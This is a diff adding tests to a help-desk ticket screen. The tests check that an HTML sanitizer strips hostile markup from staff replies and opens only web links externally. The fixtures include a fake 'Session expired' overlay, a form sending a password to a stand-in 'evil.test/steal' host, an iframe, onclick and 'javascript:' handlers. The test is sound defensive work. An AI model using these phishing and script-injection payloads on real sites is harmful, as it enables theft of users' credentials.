@@ -282,6 +282,44 @@ describe("TicketDetailsScreen", () => {
     expect(screen.getByText("Replies are not available for this ticket.")).toBeInTheDocument();
   });
 
+  it("keeps only formatting, lists, breaks, links and web pictures of a message", async () => {
+    const reply = [
+      '<div style="position:fixed;inset:0;z-index:9999" class="overlay" id="x">Session expired</div>',
+      '<form action="https://evil.test/steal"><input name="password"><button>Sign in</button></form>',
+      '<iframe src="https://evil.test"></iframe><p onclick="alert(1)" data-x="1" aria-hidden="true">',
+      "<strong>Bold</strong> <em>it</em><br></p><ul><li>one</li></ul>",
+      '<p><a href="https://help.test/faq" target="_top" style="color:red">FAQ</a>',
+      '<a href="javascript:alert(1)">bad</a><a href="/home">here</a>',
+      '<img src="https://files.test/a.png" alt="web"><img src="data:image/png;base64,AAAA" alt="inline">',
+      "</p>",
+    ].join("");
+    answerThread("2", [{ id: 1, type: 2, reply, created_at: "2025-03-14", updated_at: "2025-03-14" }]);
+    await openThread(0);
+    const html = (await screen.findByTestId("staff-message")).querySelector(".message-html")!;
+    expect(html.innerHTML).toBe(
+      "<div>Session expired</div>Sign in<p><strong>Bold</strong> <em>it</em><br></p><ul><li>one</li></ul>" +
+        '<p><a href="https://help.test/faq">FAQ</a><a>bad</a><a>here</a>' +
+        '<img src="https://files.test/a.png" alt="web"><img alt="inline"></p>',
+    );
+  });
+
+  it("opens a message's link outside the app, and only a web address", async () => {
+    const reply = '<p>See <a href="https://help.test/faq">the FAQ</a> or <a href="/home">home</a></p>';
+    answerThread("2", [{ id: 1, type: 2, reply, created_at: "2025-03-14", updated_at: "2025-03-14" }]);
+    const user = userEvent.setup();
+    await openThread(0);
+    const bubble = await screen.findByTestId("staff-message");
+    const depth = stackDepth();
+    await user.click(within(bubble).getByText("the FAQ"));
+    expect(opener.opened).toEqual(["https://help.test/faq"]);
+    await user.click(within(bubble).getByText("home"));
+    expect(opener.opened).toEqual(["https://help.test/faq"]);
+    expect([stackDepth(), window.location.pathname]).toEqual([depth, "/"]);
+    opener.failure = new Error("no browser");
+    await user.click(within(bubble).getByText("the FAQ"));
+    expect(requestedSnackBars().at(-1)).toMatchObject({ type: null, message: "Could not open the file." });
+  });
+
   it("shows an open ticket without messages above its reply box", async () => {
     answerThread("2", []);
     await openThread(0);
